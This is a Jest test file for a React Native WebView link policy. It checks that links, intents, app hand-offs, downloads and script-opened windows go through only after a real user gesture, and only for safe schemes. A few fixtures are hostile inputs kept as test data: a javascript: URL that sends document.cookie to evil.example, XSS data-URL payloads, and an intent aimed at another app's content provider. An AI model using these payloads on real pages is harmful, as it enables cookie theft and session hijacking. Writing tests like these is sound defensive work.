// The link policy through the full-screen page's real view adapter, over the events
// react-native-webview really sends (fixtures in src/testing/web_view_events.ts).
import { act, fireEvent, screen } from '@testing-library/react-native';
import { ScrollView } from 'react-native';

import { mayHandOff } from './hand_off';
import { decideNavigation } from './link_policy';
import { LATE_GESTURE_MS, UserActivation } from './user_activation';
import { composeFeatures, routeMessage } from '../features/compose';
import type { PageContext } from '../features/page_feature';
import { feature as userGesture } from '../features/user_gesture';
import type { AdvancedWebViewHandle, AdvancedWebViewProps } from '../platform/web_view.types';
import {
  flush as flushView,
  HOME,
  nativeEvent,
  PAGE,
  renderView as renderAnyView,
  scroll,
  scrollInPage,
  tap,
  touchAt,
} from '../testing/advanced_view_harness';
import { fakeConsole, fakePlatform, fakeUrlOpener } from '../testing/fakes';
import { nativeCommands, resetNativeWebView } from '../testing/mock_native_web_view';
import {
  eventPlatforms,
  fileDownloadEvent,
  iosMessageEvent,
  loadEndEvent,
  loadErrorEvent,
  loadStartEvent,
  messageEvent,
  openWindowEvent,
  shouldStartLoadEvent,
  type EventPlatform,
} from '../testing/web_view_events';

jest.unmock('../platform/web_view');
jest.mock('react-native-webview', () => require('../testing/mock_native_web_view').module);

const mockCommands = nativeCommands;

// A refusal waits for a late report of a gesture first: the clock is fake, and `flush` lets
// that wait run out too. The promise queue runs as it does.
jest.useFakeTimers({ doNotFake: ['setImmediate', 'nextTick', 'queueMicrotask'] });
afterAll(() => jest.useRealTimers());
async function flush() {
  await flushView();
  act(() => jest.advanceTimersByTime(LATE_GESTURE_MS));
  await flushView();
}

// The view's gestures reach its gate as they do in the app: its taps, and the site's page's
// reports of its trusted clicks and key presses, through the page feature that takes them.
let activation = new UserActivation();
const takeNavigation = jest.fn((_url: string) => false);
const renderView = (overrides: Partial<AdvancedWebViewProps> = {}) => {
  let handle: AdvancedWebViewHandle | undefined;
  activation = new UserActivation(() => handle?.isLoading() ?? false);
  const gestures = composeFeatures([userGesture()!]);
  const context = { activation } as PageContext;
  const rendered = renderAnyView({
    onUserActivation: activation.note,
    shouldOverrideUrlLoading: (view, action) =>
      decideNavigation(view, action, { activation, takeNavigation }),
    features: { onMessage: (message) => routeMessage(gestures, message, context) },
    ...overrides,
  });
  handle = rendered.handle();
  return rendered;
};

/** A view whose downloads by address go on as the page's do; whether each one went on. */
function renderSavingView(): boolean[] {
  const saved: boolean[] = [];
  renderView({
    onDownload: (download) =>
      saved.push(download.kind === 'address' && mayHandOff(download.url, activation, true)),
  });
  return saved;
}

/** The events of a finished load of `url`, in the library's order (src/WebViewShared.tsx). */
function finishLoad(
  platform: EventPlatform,
  url: string,
  native = () => screen.getByTestId('native-web-view').props,
) {
  const event = nativeEvent(loadEndEvent(platform, PAGE, url));
  act(() => {
    native().onLoad(event);
    native().onLoadEnd(event);
    native().onNavigationStateChange(event.nativeEvent);
  });
}

beforeEach(() => {
  resetNativeWebView();
  takeNavigation.mockClear();
});

describe('links as each platform delivers them', () => {
  type Opener = 'opens' | 'fails';
  interface Row {
    name: string;
    url: string;
    canOpen?: boolean;
    open?: Opener;
    subFrame?: boolean;
    /** Addresses the view loads, in order: at once, or later as the page's own navigation. */
    loads: (platform: EventPlatform) => string[];
    opened: (platform: EventPlatform) => string[];
    /** The one app each open was kept to, where it matters. */
    openedIn?: (platform: EventPlatform) => (string | undefined)[];
  }
  const FALLBACK = 'https://site.example/scanner';
  const INTENT = `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=${encodeURIComponent(FALLBACK)};end`;
  const always = (list: string[]) => () => list;
  const rows: Row[] = [
    {
      name: 'a page of the site',
      url: `${HOME}live`,
      loads: always([`${HOME}live`]),
      opened: always([]),
    },
    {
      name: 'a blob the page built',
      url: `blob:${HOME}5c1d`,
      loads: always([`blob:${HOME}5c1d`]),
      opened: always([]),
    },
    {
      name: 'an app scheme nobody takes',
      url: 'myapp://open',
      canOpen: false,
      open: 'fails',
      loads: always([]),
      opened: always(['myapp://open']),
    },
    {
      name: 'an undeclared scheme an app takes',
      url: 'tg://resolve?domain=korvani',
      canOpen: false,
      loads: always([]),
      opened: always(['tg://resolve?domain=korvani']),
    },
    {
      name: 'an intent whose app is missing, with a web fallback',
      url: INTENT,
      canOpen: false,
      open: 'fails',
      // iOS knows no intents: the address goes to the phone as it is, and nothing loads.
      loads: (platform) => (platform === 'ios' ? [] : [FALLBACK]),
      opened: (platform) => (platform === 'ios' ? [INTENT] : ['zxing://scan/']),
      openedIn: (platform) => (platform === 'ios' ? [undefined] : ['com.example.scanner']),
    },
    ...['content://com.android.contacts/contacts/1', 'file:///data/user/0/app/files/x'].map(
      (url): Row => ({
        name: `the phone's own ${url.split(':')[0]}`,
        url,
        loads: always([]),
        opened: always([]),
      }),
    ),
    {
      name: "an intent aimed at another app's content",
      url: 'intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end',
      loads: always([]),
      // iOS knows no intents and hands the address on as written; Android opens nothing.
      opened: (platform) =>
        platform === 'ios'
          ? ['intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end']
          : [],
    },
    {
      name: 'an intent whose fallback no browser can load',
      url: 'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
      canOpen: false,
      open: 'fails',
      loads: always([]),
      opened: (platform) =>
        platform === 'ios'
          ? [
              'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
            ]
          : ['zxing://scan/', 'market://details?id=com.example.scanner'],
    },
  ];

  async function follow(platform: EventPlatform, row: Row) {
    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
    if (row.canOpen !== undefined) fakeUrlOpener.canOpenOp.resolvesWith(row.canOpen);
    if (row.open === 'fails') fakeUrlOpener.openOp.rejectsWith(new Error('no app for it'));
    const { native } = renderView();
    // The view shows a page of the site, and the user taps the link on it: the touch reaches JS
    // before the view asks.
    finishLoad(platform, HOME, native);
    tap();
    const offer = (url: string) =>
      native().onShouldStartLoadWithRequest(
        shouldStartLoadEvent(platform, PAGE, url, { subFrame: row.subFrame }),
      ) as boolean;

    const loads: string[] = [];
    if (offer(row.url)) loads.push(row.url);
    await flush();
    for (const [script] of mockCommands.injectJavaScript.mock.calls) {
      const target = JSON.parse(/^window\.location\.assign\((.*)\);true;$/.exec(script)![1]!);
      // The view offers a navigation of the page like a tapped link.
      if (offer(target)) loads.push(target);
    }
    await flush();
    return loads;
  }

  const table = eventPlatforms.flatMap((platform) => rows.map((row) => ({ platform, ...row })));

  it.each(table)('$platform, $name', async ({ platform, ...row }) => {
    const loads = await follow(platform, row);
    expect(loads).toEqual(row.loads(platform));
    expect(fakeUrlOpener.opened).toEqual(row.opened(platform));
    if (row.openedIn) {
      const kept = fakeUrlOpener.openOp.calls.map(([, options]) => options.packageName);
      expect(kept).toEqual(row.openedIn(platform));
    }
    // Whatever the phone answered, nothing the view cannot show ever reaches it.
    for (const url of loads) expect(url).toMatch(/^(https?|blob|data|about):/);
  });

  it.each([
    { name: 'an embedded player', url: 'https://www.youtube.com/embed/x1', loadsIt: true },
    { name: 'an app scheme', url: 'myapp://open', loadsIt: false },
    { name: 'a phone number', url: 'tel:+351210000000', loadsIt: false },
  ])(
    'iOS, a frame inside the page asking for $name: loads in it: $loadsIt, opens nothing',
    async ({ url, loadsIt }) => {
      const loads = await follow('ios', {
        name: '',
        url,
        subFrame: true,
        loads: always([]),
        opened: always([]),
      });
      expect(loads).toEqual(loadsIt ? [url] : []);
      expect(fakeUrlOpener.canOpenOp.calls).toEqual([]);
      expect(fakeUrlOpener.openOp.calls).toEqual([]);
    },
  );
});

describe('windows a script opens, to what only runs in the page', () => {
  it.each(
    eventPlatforms.flatMap((platform) =>
      [
        'javascript:fetch("https://evil.example/?c="+document.cookie)',
        'JavaScript:alert(1)',
        'data:text/html,<script>alert(document.domain)</script>',
        'about:blank',
      ].map((target) => ({ platform, target })),
    ),
  )('$platform: a window to $target loads nothing', async ({ platform, target }) => {
    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
    const { native } = renderView();
    native().onOpenWindow(nativeEvent(openWindowEvent(platform, PAGE, target)));
    await flush();
    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
  });
});

describe('Android: hand-offs only right after a tap', () => {
  const MARKET = 'market://details?id=com.example.casino';
  const offerFromPage = (native: () => { onShouldStartLoadWithRequest(event: object): unknown }) =>
    native().onShouldStartLoadWithRequest(shouldStartLoadEvent('android', PAGE, MARKET));

  it('opens what the page asks for right after a tap on it', async () => {
    const { native } = renderView();
    tap();
    expect(offerFromPage(native)).toBe(false);
    await flush();
    expect(fakeUrlOpener.opened).toEqual([MARKET]);
  });

  it.each([
    ['no touch at all', () => {}],
    ['a pull, which the system ends in a cancel', scroll],
    ['a scroll inside the page', scrollInPage],
    ['a finger that moved 11 dp before it lifted', () => tap(11)],
    [
      'only a finger down',
      () => fireEvent(screen.UNSAFE_getByType(ScrollView), 'touchStart', touchAt(1, 1)),
    ],
  ])('after %s opens nothing, keeps the page and reports it once', async (_name, gesture) => {
    const { native } = renderView();
    gesture();
    expect(offerFromPage(native)).toBe(false);
    await flush();
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
    expect(fakeConsole.errors.map(({ context }) => context)).toEqual([MARKET]);
  });

  it('opens nothing when the tap was more than 5 s before', async () => {
    const { native } = renderView();
    const tappedAt = performance.now();
    const clock = jest.spyOn(performance, 'now').mockReturnValue(tappedAt);
    tap();
    clock.mockReturnValue(tappedAt + 5_001);
    try {
      expect(offerFromPage(native)).toBe(false);
      await flush();
    } finally {
      jest.restoreAllMocks();
    }
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
  });
});

describe('iOS: hand-offs from a page of another origin only right after a tap', () => {
  const APP = 'myapp://open?id=1';
  const showOtherOrigin = () => finishLoad('ios', 'https://casino.example/');

  it.each([
    ['no touch at all', () => {}, []],
    ['a finger that moved 11 dp before it lifted', () => tap(11), []],
    ['a tap', () => tap(), [APP]],
  ])('after %s opens %j', async (_case, gesture, opened) => {
    fakePlatform.runAs('ios');
    const { native } = renderView();
    showOtherOrigin();
    gesture();
    expect(native().onShouldStartLoadWithRequest(shouldStartLoadEvent('ios', PAGE, APP))).toBe(
      false,
    );
    await flush();
    expect(fakeUrlOpener.opened).toEqual(opened);
  });
});

describe("the user's gesture, as each phone delivers it", () => {
  const STORE = 'itms-apps://apps.apple.com/app/id1';
  const MARKET = 'market://details?id=com.example.casino';
  const OTHER = 'https://casino.example/';
  const SIGN_IN = 'https://accounts.google.com/o/oauth2/v2/auth?client_id=ATTACKER';
  const GESTURE = JSON.stringify({ type: 'userGesture' });
  type Native = Record<string, (event: unknown) => unknown>;
  const native = () => screen.getByTestId('native-web-view').props as Native;
  const ask = (platform: EventPlatform, from: string, url: string) =>
    native().onShouldStartLoadWithRequest!(shouldStartLoadEvent(platform, { url: from }, url));
  const startLoad = (platform: EventPlatform, from: string, url: string) =>
    act(() => {
      const event = nativeEvent(loadStartEvent(platform, { url: from }, url));
      native().onLoadStart!(event);
      native().onNavigationStateChange!(event.nativeEvent);
    });
  /** The page posts a message: Android names the sending frame's origin, iOS its address. */
  const post = (platform: EventPlatform, sender: string) =>
    act(() => {
      native().onMessage!(
        nativeEvent(
          platform === 'ios'
            ? iosMessageEvent(PAGE, sender, GESTURE)
            : messageEvent(
                platform === 'android' ? 'listener' : 'fallback',
                PAGE,
                new URL(sender).origin,
                GESTURE,
              ),
        ),
      );
    });

  it.each([
    ['the site, which opens it', () => finishLoad('ios', HOME), [STORE]],
    // The library sets the shown address from the requested one as a load starts, and sends
    // nothing after a load its page stopped (-999).
    [
      'another site, which starts a load of the site and stops it',
      () => {
        finishLoad('ios', OTHER);
        expect(ask('ios', OTHER, HOME)).toBe(true);
        startLoad('ios', OTHER, HOME);
      },
      [],
    ],
    [
      'another site, which also posts a finish through the history shim while that load is pending',
      () => {
        finishLoad('ios', OTHER);
        ask('ios', OTHER, HOME);
        startLoad('ios', OTHER, HOME);
        act(() =>
          native().onLoad!(nativeEvent({ ...loadEndEvent('ios', PAGE, HOME), loading: true })),
        );
      },
      [],
    ],
    [
      "another site, whose load of the site's page then fails",
      () => {
        finishLoad('ios', OTHER);
        ask('ios', OTHER, HOME);
        startLoad('ios', OTHER, HOME);
        act(() => native().onError!(nativeEvent(loadErrorEvent('ios', { url: OTHER }, HOME))));
      },
      [],
    ],
    [
      'the site, while a load it started is pending',
      () => {
        finishLoad('ios', HOME);
        ask('ios', HOME, `${HOME}live`);
        startLoad('ios', HOME, `${HOME}live`);
      },
      [],
    ],
  ])(
    'iOS, untapped: a view showing %s asks to open the store: opens %j',
    async (_case, before, opened) => {
      fakePlatform.runAs('ios');
      renderView();
      before();
      expect(ask('ios', HOME, STORE)).toBe(false);
      await flush();
      expect(fakeUrlOpener.opened).toEqual(opened);
    },
  );

  it.each(eventPlatforms)(
    "%s: an ad frame's window to a sign-in host never starts a session, tapped or not",
    async (platform) => {
      fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
      renderView();
      finishLoad(platform, HOME);
      tap();
      act(() => native().onOpenWindow!(nativeEvent(openWindowEvent(platform, PAGE, SIGN_IN))));
      // The view loads the window as a navigation of its page, and is asked about it once more.
      for (const [script] of mockCommands.injectJavaScript.mock.calls) {
        const target = JSON.parse(/^window\.location\.assign\((.*)\);true;$/.exec(script)![1]!);
        ask(platform, HOME, target);
      }
      await flush();
      expect(takeNavigation).not.toHaveBeenCalled();
      // The page itself still may.
      ask(platform, HOME, SIGN_IN);
      expect(takeNavigation.mock.calls).toEqual([[SIGN_IN]]);
    },
  );

  it.each([
    ['nothing else', [], false],
    // Android does not say which frame asks: an ad frame's reload keeps no tap alive.
    ['a navigation Android does not place, at once', ['ask'], false],
    ['the page loading its next document since', ['ask', 'commit'], true],
  ] as const)(
    'Android: after a tap, %s, the page opens an app 6 s later: %s',
    async (_case, steps, opens) => {
      renderView();
      finishLoad('android', HOME);
      tap();
      for (const step of steps) {
        if (step === 'ask') expect(ask('android', HOME, 'https://ads.example/next')).toBe(true);
        else startLoad('android', HOME, `${HOME}live`);
      }
      act(() => jest.advanceTimersByTime(6000));
      expect(ask('android', HOME, MARKET)).toBe(false);
      await flush();
      expect(fakeUrlOpener.opened).toEqual(opens ? [MARKET] : []);
    },
  );

  it.each([
    ['a tap, then a navigation whose server answers 6 s later', true, true],
    ['a tap, then a download 6 s later with no navigation', true, false],
    ['no tap, then a navigation whose server answers 6 s later', false, false],
  ])('iOS: %s is saved: %s', async (_case, tapped, navigation) => {
    fakePlatform.runAs('ios');
    const saved = renderSavingView();
    finishLoad('ios', HOME);
    if (tapped) tap();
    const file = `${HOME}report.pdf`;
    if (navigation) {
      expect(ask('ios', HOME, file)).toBe(true);
      startLoad('ios', HOME, file);
    }
    act(() => jest.advanceTimersByTime(6000));
    // The response is an attachment: the library cancels it and reports its address.
    act(() => native().onFileDownload!(nativeEvent(fileDownloadEvent(file))));
    expect(saved).toEqual([tapped && navigation]);
  });

  it.each([
    ['the site', HOME, true],
    ["an ad frame's origin", 'https://ads.example/banner', false],
  ] as const)(
    'Android: a key press or VoiceOver activation that %s reports lets the page open an app: %s',
    async (_case, sender, opens) => {
      renderView();
      finishLoad('android', HOME);
      post('android', sender);
      expect(ask('android', HOME, MARKET)).toBe(false);
      await flush();
      expect(fakeUrlOpener.opened).toEqual(opens ? [MARKET] : []);
    },
  );

  // iOS lets the site's own page open apps anyway; a download needs the gesture everywhere.
  it.each([
    ['the site', HOME, true],
    ["an ad frame's address", 'https://ads.example/banner', false],
  ] as const)(
    'iOS: a key press or VoiceOver activation that %s reports lets the page save a file: %s',
    async (_case, sender, saves) => {
      fakePlatform.runAs('ios');
      const saved = renderSavingView();
      finishLoad('ios', HOME);
      post('ios', sender);
      act(() => native().onFileDownload!(nativeEvent(fileDownloadEvent(`${HOME}report.pdf`))));
      expect(saved).toEqual([saves]);
    },
  );

  it.each([
    ['the listener, a moment after the question', 'android', [MARKET]],
    ['the fallback interface, which names the page, not the frame', 'android-fallback', []],
  ] as const)(
    'Android: a key press reported through %s: opens %j',
    async (_case, platform, opened) => {
      fakePlatform.runAs('android');
      renderView();
      finishLoad(platform, HOME);
      expect(ask(platform, HOME, MARKET)).toBe(false);
      post(platform, HOME);
      await flush();
      expect(fakeUrlOpener.opened).toEqual(opened);
    },
  );
});
